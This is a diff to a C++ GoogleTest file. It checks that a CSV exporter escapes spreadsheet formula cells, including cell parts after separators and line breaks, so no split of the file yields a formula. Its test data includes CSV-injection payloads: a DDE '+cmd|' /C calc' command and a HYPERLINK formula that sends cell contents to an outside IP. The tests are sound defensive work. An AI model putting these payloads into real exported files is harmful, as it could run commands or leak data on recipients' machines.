@@ -118,11 +118,11 @@ TEST_F(CsvExport, ACellASpreadsheetWouldRunIsWrittenAsTextAndNumbersStayNumbers)
   const std::vector<Case> cases = {
       {L"=1+2", "'=1+2"},
       {L"=HYPERLINK(\"http://203.0.113.9/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://203.0.113.9/?\"\"&A1,\"\"open\"\")\""},
-      {L"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
-      {L"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+      {L"+cmd|' /C calc'!A0", "\"'+cmd|' /C calc'!A0\""},
+      {L"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
       {L"@SUM(1+9)", "'@SUM(1+9)"},
-      {L"\t=1+2", "\"'\t=1+2\""},
-      {L"\r=1+2", "\"'\r=1+2\""},
+      {L"\t=1+2", "\"'\t'=1+2\""},
+      {L"\r=1+2", "\"'\r'=1+2\""},
       {L"- 5", "'- 5"},
       {L"-1e", "'-1e"},
       {L"+", "'+"},
@@ -138,69 +138,125 @@ TEST_F(CsvExport, ACellASpreadsheetWouldRunIsWrittenAsTextAndNumbersStayNumbers)
   for (const Case& c : cases) EXPECT_EQ(csvField(c.cell), c.bytes) << toUtf8(c.cell);
 }
 
-// A field holding the separator, ';', TAB, a quote, CR or LF is quoted whatever separator the
-// file uses, and a formula's apostrophe goes inside the quotes.
+// A cell, the separator of its file, and the bytes it is written as.
+struct SeparatedCell {
+  std::wstring cell;
+  std::wstring separator;
+  std::string bytes;
+};
+
+void expectFields(const std::vector<SeparatedCell>& cases) {
+  for (const SeparatedCell& c : cases) EXPECT_EQ(csvField(c.cell, c.separator), c.bytes) << toUtf8(c.cell);
+}
+
+// A field holding the separator, ',', ';', TAB, '|', a quote, CR or LF is quoted whatever
+// separator the file uses, and a formula's apostrophes go inside the quotes.
 TEST_F(CsvExport, ACellHoldingASeparatorOrALineBreakIsQuotedWithItsApostropheInside) {
-  struct Case {
-    std::wstring cell;
-    std::wstring separator;
-    std::string bytes;
-  };
-  const std::vector<Case> cases = {
-      {L"x;=1+1", L",", "\"x;=1+1\""},
-      {L"x\t=1+1", L",", "\"x\t=1+1\""},
-      {L"x,=1+1", L";", "\"x,=1+1\""},
-      {L"x\r=1+1", L",", "\"x\r=1+1\""},
-      {L"x\n=1+1", L"\t", "\"x\n=1+1\""},
+  expectFields({
+      {L"x;=1+1", L",", "\"x;'=1+1\""},
+      {L"x\t=1+1", L",", "\"x\t'=1+1\""},
+      {L"x,=1+1", L";", "\"x,'=1+1\""},
+      {L"x\r=1+1", L",", "\"x\r'=1+1\""},
+      {L"x\n=1+1", L"\t", "\"x\n'=1+1\""},
       {L"x\"=1+1", L",", "\"x\"\"=1+1\""},
-      {L"x|=1+1", L"|", "\"x|=1+1\""},
-      {L"x|y", L",", "x|y"},
+      {L"x|=1+1", L"|", "\"x|'=1+1\""},
+      {L"x|y", L",", "\"x|y\""},
       {L"=1;2", L",", "\"'=1;2\""},
       {L"+1\t2", L";", "\"'+1\t2\""},
       {L"@x\ny", L",", "\"'@x\ny\""},
       {L"-x;y", L"\t", "\"'-x;y\""},
-  };
-  for (const Case& c : cases) EXPECT_EQ(csvField(c.cell, c.separator), c.bytes) << toUtf8(c.cell);
+  });
 }
 
-// The cells a spreadsheet makes of a line when it splits on splitter, honouring quotes as they
-// usually do: a quoted stretch (its doubled quotes made one) is part of the cell, wherever it is.
+// A part of a cell after a character a spreadsheet may split on (',', ';', TAB, '|', CR, LF)
+// that would start a formula gets an apostrophe as a whole cell does, its leading quotation
+// marks aside; numbers there stay numbers.
+TEST_F(CsvExport, APartAfterAnySplitCharacterThatWouldRunGetsAnApostrophe) {
+  expectFields({
+      {L"a;=1+1;b", L",", "\"a;'=1+1;b\""},
+      {L"a,=1+1", L";", "\"a,'=1+1\""},
+      {L"a\t@SUM(1)", L",", "\"a\t'@SUM(1)\""},
+      {L"a|+cmd|' /C calc'!A0", L",", "\"a|'+cmd|' /C calc'!A0\""},
+      {L"a\n-2+3", L",", "\"a\n'-2+3\""},
+      {L"a\r\n=1", L"\t", "\"a\r\n'=1\""},
+      {L"a;\"=1\"", L",", "\"a;'\"\"=1\"\"\""},
+      {L"=1;=2", L",", "\"'=1;'=2\""},
+      {L"a;;=1", L",", "\"a;;'=1\""},
+      {L"x;-1;y,=2", L",", "\"x;-1;y,'=2\""},
+      {L"x;-1,=2", L",", "\"x;'-1,'=2\""},
+      {L"a;-12", L",", "\"a;-12\""},
+      {L"-1,-1", L";", "\"'-1,-1\""},
+      {L"1,-1", L";", "\"1,-1\""},
+      {L"a;-0,25", L"|", "\"a;-0,25\""},
+      {L"a;-", L",", "\"a;-\""},
+      {L"a; =1", L",", "\"a; =1\""},
+      {L"a;b=1", L",", "\"a;b=1\""},
+      {L"a=b;c", L",", "\"a=b;c\""},
+  });
+}
+
+// The cells a spreadsheet makes of the file when it splits lines into cells on splitter:
+// quotation marks open a quoted stretch only at a cell's start (a doubled one inside stands for
+// one), elsewhere they are text, as RFC 4180 readers and spreadsheets take them.
 std::vector<std::string> cellsSplitOn(const std::string& text, char splitter) {
   std::vector<std::string> cells(1);
   bool quoted = false;
+  bool atStart = true;
   for (std::size_t i = 0; i < text.size(); ++i) {
     const char c = text[i];
-    if (c == '"' && quoted && i + 1 < text.size() && text[i + 1] == '"') {
-      cells.back() += '"';
-      ++i;
-    } else if (c == '"') {
-      quoted = !quoted;
-    } else if (!quoted && (c == splitter || c == '\n')) {
+    if (quoted) {
+      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
+        cells.back() += '"';
+        ++i;
+      } else if (c == '"') {
+        quoted = false;
+      } else {
+        cells.back() += c;
+      }
+    } else if (c == '"' && atStart) {
+      quoted = true;
+      atStart = false;
+    } else if (c == splitter || c == '\n') {
       cells.emplace_back();
-    } else if (quoted || c != '\r') {
+      atStart = true;
+    } else if (c != '\r') {
       cells.back() += c;
+      atStart = false;
     }
   }
   return cells;
 }
 
-// The file is opened by a spreadsheet that splits on ',', ';' or TAB: whichever it is, no cell
-// of event data comes out as a formula.
+// A cell a spreadsheet would run: one starting with '=' or '@', or with '+' or '-' followed by
+// more than a number (a number directly followed by a quotation mark is no formula either).
+bool runs(const std::string& cell) {
+  if (cell.empty() || std::string_view("=+-@").find(cell.front()) == std::string_view::npos) return false;
+  if (cell.front() != '-' && cell.front() != '+') return true;
+  std::size_t i = 1;
+  while (i < cell.size() && ((cell[i] >= '0' && cell[i] <= '9') || cell[i] == '.' || cell[i] == ',')) ++i;
+  return i == 1 || (i < cell.size() && cell[i] != '"');
+}
+
+// The file is opened by a spreadsheet that splits on ',', ';', TAB or '|': whichever it is, no
+// cell of event data comes out as a formula, and the file stays RFC 4180.
 TEST_F(CsvExport, NoSplitOfTheFileMakesAFormulaCell) {
-  const std::vector<std::wstring> row = {L"x;=1+1", L"x\t=1+1", L"x,=1+1", L"y\n=1+1", L"y\r\n@SUM(1)",
-                                         L"\"q\";+1", L"=2;=3", L"-1"};
-  Export2Csv csv;
-  ASSERT_TRUE(csv.open(path("split.csv"), 1, std::vector<std::wstring>(row.size(), L"h"), L","));
-  ASSERT_TRUE(csv.writeRow(0, row));
-  csv.close();
-  const std::string text = readBytes(dir.filePath("split.csv").toStdString());
-  for (const char splitter : {',', ';', '\t'}) {
-    for (const std::string& cell : cellsSplitOn(text, splitter)) {
-      const bool runs = !cell.empty() && std::string_view("=+@").find(cell.front()) != std::string_view::npos;
-      EXPECT_FALSE(runs) << "split on " << int(splitter) << ": " << cell;
-    }
+  const std::vector<std::wstring> row = {L"x;=1+1",       L"x\t=1+1",  L"x,=1+1", L"y\n=1+1", L"y\r\n@SUM(1)",
+                                         L"\"q\";+1",      L"=2;=3",    L"-1",     L"a;=1+1;b", L"a|-2+3|c",
+                                         L"x;\"=HYPERLINK(\"\"u\"\")\"", L"x;-1,=2", L"a;-12",  L"-1,-1"};
+  for (const std::wstring separator : {L",", L";", L"\t", L"|"}) {
+    SCOPED_TRACE(toUtf8(separator));
+    Export2Csv csv;
+    ASSERT_TRUE(csv.open(path("split.csv"), 1, std::vector<std::wstring>(row.size(), L"h"), separator));
+    ASSERT_TRUE(csv.writeRow(0, row));
+    csv.close();
+    const std::string text = readBytes(dir.filePath("split.csv").toStdString());
+    for (const char splitter : {',', ';', '\t', '|'})
+      for (const std::string& cell : cellsSplitOn(text, splitter))
+        EXPECT_FALSE(runs(cell)) << "split on " << int(splitter) << ": " << cell;
+    EXPECT_EQ(cellsSplitOn(text, toUtf8(separator)[0]).size(), 2 * row.size() + 1)
+        << "the header, the row, and the empty last line";
+    if (separator == L",") EXPECT_NO_THROW(readStrictCsv(text));
   }
-  EXPECT_EQ(cellsSplitOn(text, ',').size(), 2 * row.size() + 1) << "the header, the row, and the empty last line";
 }
 
 TEST_F(CsvExport, FileHasHeaderThenRowsEachEndedByCrLfWithoutByteOrderMark) {
@@ -220,7 +276,7 @@ TEST_F(CsvExport, ExistingFileIsReplacedAndAnotherSeparatorIsWrittenAsGiven) {
   ASSERT_TRUE(csv.open(path("old.csv"), 1, {L"A", L"B"}, L";"));
   csv.writeRow(0, {L"a;b", L"c|d"});
   csv.close();
-  EXPECT_EQ(readBytes(dir.filePath("old.csv").toStdString()), "A;B\r\n\"a;b\";c|d\r\n");
+  EXPECT_EQ(readBytes(dir.filePath("old.csv").toStdString()), "A;B\r\n\"a;b\";\"c|d\"\r\n");
 }
 
 TEST_F(CsvExport, CancelledChooserOpensNothingAndCreatesNoFile) {
